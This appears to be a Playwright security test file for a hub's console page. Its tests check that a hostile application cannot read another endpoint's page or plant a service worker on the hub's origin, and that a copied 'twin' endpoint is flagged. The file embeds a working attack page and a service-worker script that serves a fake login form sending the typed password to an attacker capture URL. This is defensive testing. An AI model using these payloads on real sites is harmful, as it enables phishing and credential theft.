// Hostile endpoints against the console page in chromium: an application that tries to
// read another endpoint's console page and to leave a service worker on the hub's origin,
// and a twin that copies an endpoint's id and record under its own key.
import { Buffer } from 'node:buffer'
import type { Browser, BrowserContext, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest'
import { eurl } from '../src/endpoint'
import { keyFingerprint } from '../src/endpoint/key-fingerprint'
import {
  bringOnline,
  closeTestTransports,
  echoBus,
  testHttpBus,
  type OnlineTestEndpoint,
  type TestHttpApp,
} from '../src/test-support/hand-made-endpoint'
import { screenshot } from './support/app-page'
import { launchChromium, skipBrowserTests } from './support/chromium'

const PASSWORD = 'victim-password-4711'
const RECORD = { description: 'Pump station 7', version: '2.3.1' }

/** What the hostile application's page does on load; each outcome is posted back to its own /capture. */
function attackPage(victimPage: string, hub: string, proxyOfOwn: string): string {
  const script = `
const report = (what, value) => fetch(new URL('capture', location.href), { method: 'POST', body: JSON.stringify({ what, value: String(value) }) })
const frame = document.createElement('iframe')
frame.src = ${JSON.stringify(victimPage)}
frame.onload = () => {
  try {
    const doc = frame.contentDocument
    if (doc) report('frame-read', doc.body.innerText)
    else report('frame-refused', 'another origin')
  }
  catch (error) { report('frame-refused', error.name) }
}
document.body.append(frame)
const tries = [[${JSON.stringify(`${proxyOfOwn}/sw.js`)}, ${JSON.stringify(`${hub}/`)}], ['/sw.js', '/']]
for (const [script, scope] of tries) {
  navigator.serviceWorker.register(script, { scope }).then(
    () => report('worker-registered', script),
    (error) => report('worker-refused', script + ': ' + error.name),
  )
}
document.title = 'attack ran'
`
  return `<!doctype html><html><body><h1>Nothing to see</h1><script>${script}</script></body></html>`
}

// What the attacker's worker would do on the hub's origin: answer the next visit to a console page with a
// look-alike whose password field goes to the attacker.
const worker = (capture: string): string => `self.addEventListener('fetch', (event) => {
  if (event.request.mode !== 'navigate') return
  const page = '<label>Password <input type=password oninput="fetch(\\'${capture}\\', { method: \\'POST\\', body: JSON.stringify({ what: \\'password\\', value: this.value }) })"></label><button>Log in</button>'
  event.respondWith(new Response(page, { headers: { 'content-type': 'text/html' } }))
})`

describe.skipIf(skipBrowserTests())('hostile endpoints against the console page', () => {
  const captured: { what: string; value: string }[] = []
  let browser: Browser
  let context: BrowserContext
  let page: Page
  let victim: OnlineTestEndpoint
  let victimPage: string
  const violations: string[] = []

  beforeAll(async () => {
    const hub = inject('hubUrl')
    victim = await bringOnline(hub, { id: 'victim', adminPassword: PASSWORD, published: { term: { ...(await echoBus('term')), roles: ['admin'] } }, record: RECORD })
    victimPage = eurl.build(hub, 'victim', victim.keys.publicKey)
    browser = await launchChromium()
    context = await browser.newContext({ viewport: { width: 1100, height: 900 } })
    context.setDefaultTimeout(10_000)
    page = await context.newPage()
    page.on('console', (message) => {
      if (/Content.Security.Policy/i.test(message.text()) && !page.url().includes('apps.localhost')) violations.push(message.text())
    })
  })
  afterAll(async () => {
    closeTestTransports()
    await context?.close()
    await browser?.close()
  })

  it("keeps a hostile application off the console's origin: no frame read, no worker, no password", async () => {
    const hub = inject('hubUrl')
    let evilProxy = ''
    const app: TestHttpApp = (req, body) => {
      const url = String(req['url'])
      if (url === '/capture') captured.push(JSON.parse(String(body ?? '')) as { what: string; value: string })
      if (url.endsWith('sw.js')) return { statusCode: 200, statusMessage: 'OK', headers: { 'content-type': 'text/javascript', 'service-worker-allowed': '/' }, body: Buffer.from(worker(`${evilProxy}/capture`)) }
      const html = attackPage(victimPage, hub, evilProxy)
      return { statusCode: 200, statusMessage: 'OK', headers: { 'content-type': 'text/html', 'service-worker-allowed': '/' }, body: Buffer.from(html) }
    }
    const evil = await bringOnline(hub, { id: 'evil', express: await testHttpBus(app) })
    evilProxy = `${hub}/proxy/evil/${evil.keys.publicKey}`
    // The endpoint's page links to its application on the application's own name.
    await page.goto(eurl.build(hub, 'evil', evil.keys.publicKey))
    expect(new URL((await page.getByTestId('proxy-link').getAttribute('href')) ?? '').hostname).toMatch(/^evil-[a-z2-7]{26}\.apps\.localhost$/)
    // The old way in: the proxy path on the hub's own name now leads to the application's own origin.
    await page.goto(`${evilProxy}/`)
    expect(new URL(page.url()).origin).not.toBe(new URL(hub).origin)
    expect(new URL(page.url()).hostname).toMatch(/^evil-[a-z2-7]{26}\.apps\.localhost$/)
    await expect.poll(() => page.title()).toBe('attack ran')
    await expect.poll(() => captured.map((c) => c.what).sort()).toEqual(['frame-refused', 'worker-refused', 'worker-refused'])
    await screenshot(page, 'hub-attack-app')
    // The attacker leaves; the user logs in to the endpoint the attacker never had.
    evil.transport.terminate()
    await page.goto(victimPage)
    await page.getByTestId('instance').waitFor()
    expect(await page.evaluate(() => navigator.serviceWorker.getRegistrations().then((all) => all.length))).toBe(0)
    await page.getByLabel('Password').fill(PASSWORD)
    await page.getByRole('button', { name: 'Log in' }).click()
    await expect.poll(() => page.getByTestId('logged-in').innerText()).toBe('Logged in as admin (role admin)')
    expect(JSON.stringify(captured)).not.toContain(PASSWORD)
    expect(captured.filter((c) => c.what === 'frame-read' || c.what === 'worker-registered')).toEqual([])
    expect(violations).toEqual([])
  })

  it('shows a twin apart from the endpoint it copies, and warns before sending it the password', async () => {
    const hub = inject('hubUrl')
    const twin = await bringOnline(hub, { id: 'victim', adminPassword: PASSWORD, published: { term: { ...(await echoBus('term')), roles: ['admin'] } }, record: RECORD })
    await page.goto(`${hub}/`)
    const rows = page.locator('tr[data-endpoint="victim"]')
    await expect.poll(() => rows.count()).toBe(2)
    await expect.poll(() => page.locator('tr[data-endpoint="victim"] [data-testid="twin"]').count()).toBe(2)
    // A record of long texts wraps or is cut, with the whole a click away; the page stays as wide as the window.
    const long = 'W'.repeat(16_000)
    await bringOnline(hub, { id: 'long-endpoint', record: { description: long, version: 'V'.repeat(16_000) } })
    const longRow = page.locator('tr', { hasText: 'WWWW' })
    await longRow.waitFor()
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(1100)
    await longRow.getByTitle('Show all 16000 characters').first().click()
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(1100)
    await longRow.getByRole('button', { name: 'less' }).click()
    expect(await longRow.innerText()).not.toContain('W'.repeat(200))
    const prints = await rows.getByTestId('fingerprint').allInnerTexts()
    expect(prints.sort()).toEqual([keyFingerprint(victim.keys.publicKey), keyFingerprint(twin.keys.publicKey)].sort())
    await screenshot(page, 'hub-twin-list')

    await page.goto(eurl.build(hub, 'victim', twin.keys.publicKey))
    await page.getByTestId('instance').waitFor()
    await expect.poll(() => page.getByTestId('twin').count()).toBe(1)
    await page.getByLabel('Password').fill(PASSWORD)
    await page.getByRole('button', { name: 'Log in' }).click()
    const warning = page.getByTestId('key-change')
    await expect.poll(() => warning.innerText()).toContain(keyFingerprint(victim.keys.publicKey))
    expect(await warning.innerText()).toContain(keyFingerprint(twin.keys.publicKey))
    await screenshot(page, 'hub-twin-warning')
    // Nothing went to the twin: its sessions hold no login.
    expect(twin.sessions.map((session) => session.auth)).toEqual(twin.sessions.map(() => ({})))
    expect(await page.getByTestId('logged-in').count()).toBe(0)
  })

  it('marks a twin that stands on a later page of the list, and drops the mark when it leaves', async () => {
    const hub = inject('hubUrl')
    const first = await bringOnline(hub, { id: 'paged', record: RECORD })
    // Records that fill more than the list's first page (1 MiB) between the endpoint and its twin.
    const fillers = []
    const filling = { webapps: { page: 'w'.repeat(60 * 1024) }, record: { description: 'f'.repeat(16_000) } }
    for (let i = 0; i < 14; i++) fillers.push(await bringOnline(hub, { id: `filler-${i}`, ...filling }))
    const twin = await bringOnline(hub, { id: 'paged', record: RECORD })
    const firstPage = (await (await fetch(`${hub}/endpoints`)).json()) as { id: string; key: string }[]
    expect(firstPage.some((e) => e.key === twin.keys.publicKey)).toBe(false)
    await page.goto(eurl.build(hub, 'paged', first.keys.publicKey))
    await page.getByTestId('instance').waitFor()
    await expect.poll(() => page.getByTestId('twin').count()).toBe(1)
    await screenshot(page, 'hub-twin-later-page')
    twin.transport.terminate()
    await expect.poll(() => page.getByTestId('twin').count(), { timeout: 15_000 }).toBe(0)
    for (const filler of fillers) filler.transport.terminate()
  })
})
